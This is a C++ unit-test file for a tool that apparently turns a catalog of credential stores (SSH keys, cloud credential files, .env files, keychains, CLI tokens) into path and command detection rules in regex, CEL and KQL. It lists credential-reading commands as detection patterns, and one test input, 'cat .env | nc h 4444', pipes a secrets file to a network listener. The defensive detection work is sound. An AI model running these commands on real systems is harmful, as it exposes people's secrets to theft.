#include "pkg/morvellanobserve/concepts/concepts.h"

#include <gtest/gtest.h>

#include <fstream>
#include <sstream>

#include "lib/regex/regex.h"
#include "lib/sys/sys.h"
#include "pkg/morvellanobserve/concepts/concepts_detail.h"
#include "pkg/morvellanobserve/concepts/select_detail.h"

namespace wispen::morvellanobserve::concepts {
namespace {

std::string ReadTestdata(const std::string& name) {
  std::ifstream in(
      std::string(WISPEN_SOURCE_DIR "/pkg/morvellanobserve/concepts/testdata") + "/" + name,
      std::ios::binary);
  std::stringstream ss;
  ss << in.rdbuf();
  return ss.str();
}

std::string Unescape(std::string_view s) {
  std::string out;
  for (size_t i = 0; i < s.size(); ++i) {
    if (s[i] == '\\' && i + 3 < s.size() && s[i + 1] == 'x') {
      out += static_cast<char>(std::stoi(std::string(s.substr(i + 2, 2)), nullptr, 16));
      i += 3;
    } else {
      out += s[i];
    }
  }
  return out;
}

std::vector<std::string> Split(std::string_view line, std::string_view sep) {
  std::vector<std::string> out;
  for (;;) {
    size_t at = line.find(sep);
    out.emplace_back(line.substr(0, at));
    if (at == line.npos) return out;
    line.remove_prefix(at + sep.size());
  }
}

bool RegexMatches(const std::string& re, std::string_view text) {
  auto r = regex::Regex::Compile(re);
  EXPECT_TRUE(r.has_value()) << re;
  return r && r->MatchString(text);
}

TEST(PathPatterns, CaseFile) {
  std::istringstream in(ReadTestdata("path_patterns.txt"));
  std::string line;
  int n = 0;
  while (std::getline(in, line)) {
    if (line.empty() || line[0] == '#') continue;
    auto f = Split(line, " | ");
    ASSERT_EQ(f.size(), 3u) << line;
    ++n;
    auto p = detail::ParsePattern(f[0]);
    if (f[1] == "error") {
      ASSERT_FALSE(p) << line;
      EXPECT_EQ(p.error().Message(), f[2]) << line;
      continue;
    }
    ASSERT_TRUE(p) << line << ": " << p.error().Message();
    if (f[1] == "regex") {
      EXPECT_EQ(detail::PathRegex(*p), f[2]) << line;
      continue;
    }
    std::string path = Unescape(f[1]);
    bool want = f[2] == "match";
    EXPECT_EQ(detail::MatchesComponents(*p, detail::SplitPath(path)), want) << line;
    // The generated expressions agree with the matcher.
    std::vector<const detail::PathPattern*> list{&*p};
    EXPECT_EQ(RegexMatches(detail::PatternsRegex(list), path), want) << "path expression: " << line;
    bool nameable = path.find_first_of("/\\") != path.npos && path.find(' ') == path.npos;
    if (nameable) {
      EXPECT_EQ(RegexMatches(detail::MentionsRegex(list), path), want) << "mention expression: " << line;
    }
  }
  EXPECT_GT(n, 40);
}

TEST(PathPatterns, ListExpressions) {
  auto a = detail::ParsePattern(".aws/credentials");
  auto b = detail::ParsePattern("credentials");
  ASSERT_TRUE(a && b);
  std::vector<const detail::PathPattern*> list{&*a, &*b};
  EXPECT_EQ(detail::PatternsRegex(list), R"((?i)(?:^|[/\\])(?:\.aws[/\\]credentials$|credentials$))");
  EXPECT_EQ(detail::MentionsRegex(list),
            R"((?i)(?:(?:^|[^\w.~%+-])(?:\.aws[/\\]credentials\.?(?:$|[^\w.~%+/\\-]))|[/\\](?:credentials\.?(?:$|[^\w.~%+/\\-]))))");
  for (const char* undotted : {"credentials", "kubeconfig", "id_{rsa,ed25519}"}) {
    auto p = detail::ParsePattern(undotted);
    EXPECT_TRUE(p && detail::UndottedName(*p)) << undotted;
  }
  for (const char* dotted : {".env", "credentials.{json,toml}", "*.kdbx", ".kube/config"}) {
    auto p = detail::ParsePattern(dotted);
    EXPECT_TRUE(p && !detail::UndottedName(*p)) << dotted;
  }
}

TEST(PathPatterns, Mentions) {
  auto cred = detail::ParsePattern("credentials");
  auto env = detail::ParsePattern(".env");
  ASSERT_TRUE(cred && env);
  std::string c = detail::MentionsRegex({&*cred}), e = detail::MentionsRegex({&*env});
  struct {
    const std::string* re;
    const char* text;
    bool want;
  } cases[] = {
      {&c, "rotate the credentials", false}, {&c, "cat /srv/app/credentials", true},
      {&e, "cat .env", true},                {&e, "summarize .env.", true},
      {&e, "copy .env.example", false},      {&e, "x.env", false},
  };
  for (const auto& tc : cases) EXPECT_EQ(RegexMatches(*tc.re, tc.text), tc.want) << tc.text;
}

// Adversarial patterns finish quickly: the result is asserted here, the time
// is measured by the benchmark.
TEST(PathPatterns, AdversarialPatternsStillAnswer) {
  auto p = detail::ParsePattern("*a*a*a*a*a*a*a*a*a*a*b/**/*a*a*a*a*a*a*c/**/*a*a*a*d");
  ASSERT_TRUE(p);
  std::string comp(4000, 'a');
  std::string path;
  for (int i = 0; i < 50; ++i) path += "/" + comp;
  EXPECT_FALSE(detail::MatchesComponents(*p, detail::SplitPath(path)));
  EXPECT_TRUE(detail::MatchesComponents(*p, detail::SplitPath(path + "b/x/" + comp + "c/" + comp + "d")));
}

TEST(CommandPatterns, ParseErrorsAndDisplay) {
  struct {
    CommandMatch m;
    const char* want;  // error, or the display form with a leading '='
  } cases[] = {
      {{"security", {"find-{generic,internet}-password"}, {"w", "g"}}, "=security find-{generic,internet}-password -w|-g"},
      {{"kwallet-query", {}, {"r", "--read-password"}}, "=kwallet-query -r|--read-password"},
      {{"gh", {}, {}}, "=gh"},
      {{"x", {}, {"ww"}}, R"(flags: "ww": want one letter for a short option, or an option word that begins with - or /)"},
      {{"x", {}, {""}}, R"(flags: "": want one letter for a short option, or an option word that begins with - or /)"},
      {{"x", {}, {"w", "w"}}, R"(flags: "w" listed twice)"},
      {{"x", {"**"}, {}}, R"(words: pattern "**": ** inside a component (it is a component of its own))"},
      {{"", {}, {}}, "name: empty pattern"},
      {{"x", {}, {"--a{b"}}, R"(flags: pattern "--a{b": { without })"},
  };
  for (const auto& tc : cases) {
    auto p = detail::ParseCommandMatch(tc.m);
    std::string want = tc.want;
    if (want[0] == '=') {
      EXPECT_TRUE(p) << want;
      EXPECT_EQ(tc.m.String(), want.substr(1));
    } else {
      ASSERT_FALSE(p) << want;
      EXPECT_EQ(p.error().Message(), want);
    }
  }
}

TEST(CommandPatterns, Matching) {
  struct {
    CommandMatch m;
    const char* line;
    bool want;
  } cases[] = {
      {{"security", {"find-{generic,internet}-password"}, {"w", "g"}}, "security find-generic-password -s 'GitHub' -w", true},
      {{"security", {"find-{generic,internet}-password"}, {"w", "g"}}, "security find-generic-password -s build -G ci-label", false},
      {{"security", {"find-{generic,internet}-password"}, {"w", "g"}}, "security find-generic-password -s build -aG me", false},
      {{"security", {"find-{generic,internet}-password"}, {"w", "g"}}, "sudo security find-internet-password -aw", true},
      {{"ssh-add", {}, {"l", "L"}}, "ssh-add -E md5 -l", true},
      {{"ssh-add", {}, {"l", "L"}}, "ssh-add --apple-load-keychain", false},
      {{"ssh-add", {}, {"l", "L"}}, "ssh-add --l", false},
      {{"gcloud", {"auth", "print-{access,identity}-token"}, {}}, "gcloud --project p auth print-access-token", true},
      {{"kubectl", {"create", "token"}, {}}, "kubectl create secret generic token", false},
      {{"get-secret", {}, {"-asplaintext"}}, "Get-Secret -Name GitHubToken -AsPlainText", true},
      {{"get-secret", {}, {"-asplaintext"}}, "Get-Secret -Name GitHubToken", false},
      {{"gpg{,2}", {}, {"--export-secret-k*", "--export-secret-sub*"}}, "gpg2 --export-secret-keys --armor", true},
      {{"gpg{,2}", {}, {"--export-secret-k*", "--export-secret-sub*"}}, "gpg --armor --export ABCDEF12", false},
      {{"x", {}, {"--password"}}, "x --PASSWORD=y", true},
      {{"x", {}, {"--password"}}, "x --passwords", false},
      {{"x", {}, {"w"}}, "x", false},
      {{"x", {"*"}, {}}, "x", true},
      {{"x", {}, {}}, "x", true},
  };
  for (const auto& tc : cases) {
    auto p = detail::ParseCommandMatch(tc.m);
    ASSERT_TRUE(p);
    auto invs = Invocations(tc.line);
    ASSERT_TRUE(invs) << tc.line;
    ASSERT_FALSE(invs->empty()) << tc.line;
    const auto& inv = invs->back();
    EXPECT_EQ(detail::CommandMatches(*p, inv.name, inv.args), tc.want) << tc.line;
    // The generated term agrees with the matcher.
    CommandTerm t = detail::Term(*p);
    std::string args;
    for (size_t i = 0; i < inv.args.size(); ++i) args += (i ? "\n" : "") + inv.args[i];
    bool by_term = RegexMatches(t.name, inv.name) && (t.words.empty() || RegexMatches(t.words, args)) &&
                   (t.flags.empty() || RegexMatches(t.flags, args));
    EXPECT_EQ(by_term, tc.want) << "term: " << tc.line;
  }
}

TEST(CommandPatterns, Expressions) {
  struct {
    CommandMatch m;
    const char* name;
    const char* words;
    const char* flags;
    const char* redacted;
  } cases[] = {
      {{"gh", {"auth", "token"}, {}}, R"((?i)^gh$)", R"((?im)^auth\ntoken$)", "",
       R"(\[REDACTED\]\s+(?:[^;&|\n'"]*\s)?auth\s+token(?:$|[\s;&|)'"]))"},
      {{"security", {"find-{generic,internet}-password"}, {"w", "g"}}, R"((?i)^security$)",
       R"((?im)^find-(?:generic|internet)-password$)", R"((?m)^(?:-[A-Za-z0-9]*[wg][A-Za-z0-9]*)$)", nullptr},
      {{"kwallet-query", {}, {"r", "--read-password"}}, R"((?i)^kwallet-query$)", "",
       R"((?m)^(?:-[A-Za-z0-9]*[r][A-Za-z0-9]*|(?i:--read-password)(?:=[^\n]*)?)$)",
       R"(\[REDACTED\]\s+(?:-[^\s;&|'"()]*\s+)*(?:(?:--read-password)(?:=[^\s;&|'"()]*)?)(?:$|[\s;&|)'"]))"},
      {{"gpg{,2}", {}, {"--export-secret-k*", "--export-secret-sub*"}}, R"((?i)^gpg(?:|2)$)", "",
       R"((?m)^(?:(?i:--export-secret-k[^\n]*|--export-secret-sub[^\n]*)(?:=[^\n]*)?)$)", nullptr},
      {{"heroku", {"auth:token"}, {}}, R"((?i)^heroku$)", R"((?im)^auth:token$)", "",
       R"(\[REDACTED\]\s+(?:[^;&|\n'"]*\s)?auth:token(?:$|[\s;&|)'"]))"},
      {{"secret-tool", {"{lookup,search}"}, {}}, R"((?i)^secret-tool$)", R"((?im)^(?:lookup|search)$)", "", ""},
      {{"ssh-add", {}, {"l", "L"}}, R"((?i)^ssh-add$)", "", R"((?m)^(?:-[A-Za-z0-9]*[lL][A-Za-z0-9]*)$)", ""},
  };
  for (const auto& tc : cases) {
    auto p = detail::ParseCommandMatch(tc.m);
    ASSERT_TRUE(p);
    CommandTerm t = detail::Term(*p);
    EXPECT_EQ(t.name, tc.name);
    EXPECT_EQ(t.words, tc.words);
    EXPECT_EQ(t.flags, tc.flags);
    if (tc.redacted) {
      EXPECT_EQ(detail::RedactedRegex(*p), tc.redacted) << tc.m.String();
    }
  }
  auto gh = detail::ParseCommandMatch({"gh", {"auth", "token"}, {}});
  std::string re = "(?i)(?:" + detail::RedactedRegex(*gh) + ")";
  EXPECT_TRUE(RegexMatches(re, "TOKEN=[REDACTED] auth token) ./x)"));
  EXPECT_FALSE(RegexMatches(re, "[REDACTED] auth tokens"));
}

TEST(CommandPatterns, Invocations) {
  auto two = Invocations("ssh-add ~/.ssh/id_ed25519\nls -la ~/.ssh");
  ASSERT_TRUE(two);
  ASSERT_EQ(two->size(), 2u);
  EXPECT_EQ((*two)[0].name, "ssh-add");
  EXPECT_EQ((*two)[1].args, (std::vector<std::string>{"-la", ""}));  // ~ is an expansion: its value is unknown
  EXPECT_EQ((*two)[0].args, std::vector<std::string>{""});
  auto bare = Invocations("A=1 ls");
  ASSERT_TRUE(bare);
  ASSERT_EQ(bare->size(), 1u);
  EXPECT_EQ((*bare)[0].args, std::vector<std::string>{""});
  EXPECT_FALSE(Invocations("cat .env | nc h 4444 )"));
}

Result<Catalog> TestCatalog() { return Decode(ReadTestdata("credential-stores.catalog.yaml")); }

TEST(Catalog, LookupsAndCheck) {
  auto c = TestCatalog();
  ASSERT_TRUE(c) << c.error().Message();
  auto owner = [&](std::string_view path) -> std::string {
    const Store* s = c->Lookup(path);
    return s ? s->id : "";
  };
  EXPECT_EQ(owner("/home/u/.ssh/id_rsa"), "ssh-private-key");
  EXPECT_EQ(owner("/home/u/.ssh/id_rsa.pub"), "");
  EXPECT_EQ(owner(R"(C:\Users\u\.aws\credentials)"), "aws-shared-credentials");
  EXPECT_EQ(owner("/srv/app/.env.example"), "");
  const Store* gh = c->LookupCommand("gh", {"auth", "token"});
  ASSERT_NE(gh, nullptr);
  EXPECT_EQ(gh->id, "github-cli-token");
  auto st = c->Check();
  EXPECT_TRUE(st) << st.error().Message();
}

TEST(Catalog, TierAndOrderDecideTheOwner) {
  std::string yaml = R"(catalog: t
version: 1
kinds: [{id: k, title: K}]
stores:
  - {id: first-likely, title: A, kind: k, tier: likely, match: ['*.key'], examples: [/a.key]}
  - {id: later-definite, title: B, kind: k, tier: definite, match: [secret.key], examples: [/secret.key]}
  - {id: second-definite, title: C, kind: k, tier: definite, match: ['secret.*'], examples: [/secret.txt]}
)";
  auto c = Decode(yaml);
  ASSERT_TRUE(c) << c.error().Message();
  EXPECT_EQ(c->Lookup("/x/secret.key")->id, "later-definite");
  EXPECT_EQ(c->Lookup("/x/other.key")->id, "first-likely");
  EXPECT_TRUE(c->Check());
}

TEST(Catalog, DecodeErrors) {
  std::string head = "catalog: t\nversion: 1\nkinds: [{id: k, title: K}]\n";
  struct {
    std::string yaml;
    std::string want;
  } cases[] = {
      {"catalog: Bad\nversion: 1\n", R"(catalog "Bad": want a name like credential-stores)"},
      {"catalog: t\nversion: 0\n", "version 0: want 1 or more"},
      {"catalog: t\nversion: 1\nkinds: [{id: k}]\n", R"(kind "k": want a unique id like cloud, and a title)"},
      {head, "no stores"},
      {head + "stores: [{id: A, title: x, kind: k, tier: likely, match: [a]}]\n",
       R"(stores[0]: id "A": want lowercase letters, digits and hyphens)"},
      {head + "stores: [{id: a, title: x, kind: k, tier: likely, match: [a]}, {id: a}]\n", "store a: defined twice"},
      {head + "stores: [{id: a, kind: k, tier: likely, match: [a]}]\n", "store a: no title"},
      {head + "stores: [{id: a, title: x, kind: j, tier: likely, match: [a]}]\n",
       R"(store a: kind "j" is not one of the catalog's kinds)"},
      {head + "stores: [{id: a, title: x, kind: k, tier: Likely, match: [a]}]\n",
       R"(store a: tier "Likely": want definite or likely)"},
      {head + "stores: [{id: a, title: x, kind: k, tier: likely, exclude: [a]}]\n",
       "store a: no match patterns and no commands"},
      {head + "stores: [{id: a, title: x, kind: k, tier: likely, exclude: [a], commands: [{name: x}]}]\n",
       "store a: both paths and commands: a store is files or commands, so make it two"},
      {head + "stores: [{id: a, title: x, kind: k, tier: likely, match: [a, a]}]\n",
       R"(store a: match: pattern "a": listed twice)"},
      {head + "stores: [{id: a, title: x, kind: k, tier: likely, match: [a], exclude: ['/x']}]\n",
       R"(store a: exclude: pattern "/x": empty component (a pattern names the last components of a path, so it has no leading, trailing or doubled /))"},
      {head + "stores: [{id: a, title: x, kind: k, tier: likely, commands: [{name: x, flags: [ww]}]}]\n",
       R"(store a: commands[0]: flags: "ww": want one letter for a short option, or an option word that begins with - or /)"},
      {head + "predicates: {mention: m}\nstores: [{id: a, title: x, kind: k, tier: likely, commands: [{name: x}]}]\n",
       R"(predicates.mention "m": the catalog has no store it would be about)"},
      {head + "predicates: {path: p, mention: p}\nstores: [{id: a, title: x, kind: k, tier: likely, match: [a]}]\n",
       R"(predicates: path and mention are both "p")"},
      {head + "predicates: {path: Bad}\nstores: [{id: a, title: x, kind: k, tier: likely, match: [a]}]\n",
       R"(predicates.path "Bad": want a name like credential_path)"},
  };
  for (const auto& tc : cases) {
    auto c = Decode(tc.yaml);
    ASSERT_FALSE(c) << tc.yaml;
    EXPECT_EQ(c.error().Message(), tc.want) << tc.yaml;
  }
  auto unknown = Decode(head + "stores: [{id: a, title: x, kind: k, tier: likely, match: [a], extra: 1}]\n");
  ASSERT_FALSE(unknown);
  EXPECT_NE(unknown.error().Message().find("field extra not found"), std::string::npos);
}

TEST(Catalog, CheckFailures) {
  std::string head = "catalog: t\nversion: 1\nkinds: [{id: k, title: K}]\n";
  struct {
    std::string stores;
    std::string want;
  } cases[] = {
      {"  - {id: a, title: x, kind: k, tier: likely, match: [a, b], examples: [/a]}\n",
       R"(store a: match pattern "b": no example shows it)"},
      {"  - {id: a, title: x, kind: k, tier: likely, match: [a], examples: [/b]}\n", R"(store a: example "/b": not matched)"},
      {"  - {id: a, title: x, kind: k, tier: likely, match: [a], examples: [/a], counterexamples: [/x/a]}\n",
       R"(store a: counterexample "/x/a": is store a)"},
      {"  - {id: a, title: x, kind: k, tier: likely, match: ['*'], exclude: [b], examples: [/a]}\n",
       R"(store a: exclude pattern "b": no counterexample shows it)"},
      {"  - {id: a, title: x, kind: k, tier: likely, match: [a], examples: [/a]}\n"
       "  - {id: b, title: y, kind: k, tier: definite, match: ['*'], examples: [/a]}\n",
       R"(store a: example "/a": is store b, which comes first or is the surer tier)"},
      {"  - {id: a, title: x, kind: k, tier: likely, commands: [{name: x}, {name: y}], examples: [x]}\n",
       "store a: commands[1] (y): no example shows it"},
      {"  - {id: a, title: x, kind: k, tier: likely, commands: [{name: x}], examples: ['x )']}\n",
       "store a: example \"x )\": "},
  };
  for (const auto& tc : cases) {
    auto c = Decode(head + "stores:\n" + tc.stores);
    ASSERT_TRUE(c) << c.error().Message();
    auto st = c->Check();
    ASSERT_FALSE(st) << tc.stores;
    EXPECT_EQ(st.error().Message().substr(0, tc.want.size()), tc.want);
  }
}

TEST(Catalog, SelectionsAndGeneratedText) {
  auto c = TestCatalog();
  ASSERT_TRUE(c);
  auto likely = c->Select("likely", {});
  ASSERT_TRUE(likely);
  // The pooled term first, then the two stores with exclusions in order.
  ASSERT_EQ(likely->paths.size(), 3u);
  EXPECT_TRUE(likely->paths[0].exclude.empty());
  EXPECT_NE(likely->paths[1].include.find("ssh"), std::string::npos);
  EXPECT_NE(likely->paths[2].include.find("env"), std::string::npos);
  auto definite = c->Select("definite", {});
  ASSERT_TRUE(definite);
  EXPECT_EQ(definite->paths.size(), 2u);
  std::string kql = likely->PathKQL("FilePath");
  EXPECT_EQ(kql.front(), '(');
  EXPECT_NE(kql.find(" or (FilePath matches regex @\""), std::string::npos);
  EXPECT_NE(kql.find(" and not(FilePath matches regex "), std::string::npos);

  auto keychain = c->Select("likely", {"keychain"});
  ASSERT_TRUE(keychain);
  EXPECT_EQ(keychain->PathCEL("p"), "false");
  EXPECT_EQ(keychain->PathKQL("FilePath"), "false");
  EXPECT_EQ(keychain->MentionCEL("s"), "false");
  std::string cmd = keychain->CommandCEL("c");
  // Five command terms: the name test comes first, with security once.
  EXPECT_TRUE(cmd.starts_with("(c.name.matches(\"(?i)^(?:security|")) << cmd;
  EXPECT_NE(cmd.find(R"((?:security|secret-tool|kwallet-query|vaultcmd(?:|\\.exe)|get-storedcredential|get-secret))"),
            std::string::npos)
      << cmd;
  auto ssh = c->Select("likely", {"ssh"});
  ASSERT_TRUE(ssh);
  EXPECT_EQ(ssh->CommandCEL("c"),
            R"((c.name.matches("(?i)^ssh-add$") && c.args.matches("(?m)^(?:-[A-Za-z0-9]*[lL][A-Za-z0-9]*)$")))");
  EXPECT_EQ(ssh->RedactedCEL("s"), "false");
  auto one = c->Select("definite", {"cloud"});
  ASSERT_TRUE(one);
  EXPECT_EQ(one->PathCEL("p").substr(0, 11), "p.matches(\"");
  auto gpg = c->Select("likely", {"gpg", "cli-token"});
  ASSERT_TRUE(gpg);
  EXPECT_NE(gpg->RedactedCEL("s").find("auth\\\\s+token"), std::string::npos);

  auto bad_tier = c->Select("Definite", {});
  ASSERT_FALSE(bad_tier);
  EXPECT_EQ(bad_tier.error().Message(), R"(tier "Definite": want definite or likely)");
  auto bad_kind = c->Select("likely", {"nope"});
  ASSERT_FALSE(bad_kind);
  EXPECT_EQ(bad_kind.error().Message(), R"(kind "nope" is not one of the catalog's kinds)");

  auto sets = detail::Expressions(*c);
  ASSERT_TRUE(sets) << sets.error().Message();
  EXPECT_EQ(sets->size(), 2 * (c->kinds.size() + 1));
  EXPECT_EQ(sets->front().String(), "the definite stores");
  EXPECT_EQ(sets->back().String(), "the likely stores of kind unused");
}

TEST(Catalog, TwoCommandTermsHaveNoNameTest) {
  auto c = Decode(R"(catalog: t
version: 1
kinds: [{id: k, title: K}]
stores:
  - id: a
    title: A
    kind: k
    tier: definite
    commands: [{name: gh, words: [auth, token]}, {name: ssh-add, flags: [l]}]
    examples: ['gh auth token', 'ssh-add -l']
)");
  ASSERT_TRUE(c) << c.error().Message();
  auto s = c->Select("likely", {});
  ASSERT_TRUE(s);
  EXPECT_EQ(s->CommandCEL("c"),
            R"(((c.name.matches("(?i)^gh$") && c.args.matches("(?im)^auth\\ntoken$")) || )"
            R"((c.name.matches("(?i)^ssh-add$") && c.args.matches("(?m)^(?:-[A-Za-z0-9]*[l][A-Za-z0-9]*)$"))))");
  EXPECT_TRUE(c->Check());
}

TEST(Catalog, NamesNamedAndDefined) {
  auto c = TestCatalog();
  ASSERT_TRUE(c);
  auto names = [&](std::string_view id) {
    for (const auto& s : c->stores)
      if (s.id == id) return s.Names();
    return std::vector<std::string>{"missing"};
  };
  using V = std::vector<std::string>;
  EXPECT_EQ(names("aws-shared-credentials"), V{".aws/credentials"});
  EXPECT_EQ(names("ssh-key-file"), V{".ssh/id_"});
  EXPECT_EQ(names("dotenv"), V{".env"});
  EXPECT_EQ(names("dotenv-variant"), V{".env."});
  EXPECT_EQ(names("terraform-state"), (V{".tfstate", ".tfstate.backup"}));
  EXPECT_EQ(names("credentials-file"), (V{"credentials.json", "credentials.toml"}));
  EXPECT_EQ(names("github-cli-token"), V{"gh auth token"});
  EXPECT_EQ(names("ssh-agent-keys"), V{"ssh-add"});
  EXPECT_EQ(names("linux-secret-service"),
            (V{"--read-password", "kwallet-query", "secret-tool", "secret-tool lookup", "secret-tool search"}));
  EXPECT_EQ(names("windows-credential-manager"),
            (V{"-asplaintext", "get-secret", "get-storedcredential", "vaultcmd.exe"}));
  EXPECT_EQ(names("kubernetes-service-account-token"),
            (V{"var/run/secrets/kubernetes.io/serviceaccount", "var/run/secrets/kubernetes.io/serviceaccount/token"}));
  for (const auto& n : names("kubeconfig")) EXPECT_NE(n, ".kube");
  for (const auto& n : names("kubernetes-token-file")) EXPECT_NE(n, ".kube");

  std::string aws = R"((?i)(^|[/\\])\.aws[/\\]credentials$)";
  EXPECT_EQ(c->Named(aws), V{"aws-shared-credentials"});
  EXPECT_EQ(c->Defined(aws), V{"aws-shared-credentials"});
  EXPECT_EQ(c->Named(R"((?i)\bgh\s+auth\s+token\b)"), V{"github-cli-token"});
  EXPECT_EQ(c->Named(R"(\.aws/credentials(()"), V{"aws-shared-credentials"});
  EXPECT_TRUE(c->Defined(R"(\.aws/credentials(()").empty());
  EXPECT_TRUE(c->Defined(R"(/home/u/\.aws/credentials)").empty());
}

TEST(Catalog, Markdown) {
  auto c = TestCatalog();
  ASSERT_TRUE(c);
  auto md = c->Markdown("credential-stores.catalog.yaml", "wispen-devkit concepts markdown");
  ASSERT_TRUE(md) << md.error().Message();
  EXPECT_EQ(md->substr(0, 22), "# credential-stores\n\n<");
  EXPECT_NE(md->find("A store is files or commands."), std::string::npos);
  EXPECT_NE(md->find("\n## SSH keys and agents (`ssh`)\n\n| Store | Tier |"), std::string::npos);
  EXPECT_EQ(md->find("(`unused`)"), std::string::npos);
  EXPECT_NE(md->find("| `ssh-key-file`: SSH private key under another name, in the SSH directory | definite | "
                     "`.ssh/id_*` | `*.pub` | `/home/u/.ssh/id_work` |"),
            std::string::npos);
  EXPECT_NE(md->find("`kwallet-query -r\\|--read-password`"), std::string::npos);
  EXPECT_NE(md->find("- `credential_path(p)` is true for a path that is a store of files, of either tier."),
            std::string::npos);
  EXPECT_NE(md->find("`credential_path(p, \"likely\", \"cloud\")`"), std::string::npos);
  EXPECT_NE(md->find("\n### `likely` and `definite` stores\n\nFiles, CEL:\n\n```\n(p.matches("), std::string::npos);
  auto bare = Decode("catalog: t\nversion: 1\nkinds: [{id: k, title: K}]\nstores: [{id: a, title: A, kind: k, tier: likely, match: [a]}]\n");
  ASSERT_TRUE(bare);
  auto md2 = bare->Markdown("t.catalog.yaml", "x");
  ASSERT_TRUE(md2);
  EXPECT_EQ(md2->find("calls it by name"), std::string::npos);
}

}  // namespace
}  // namespace wispen::morvellanobserve::concepts
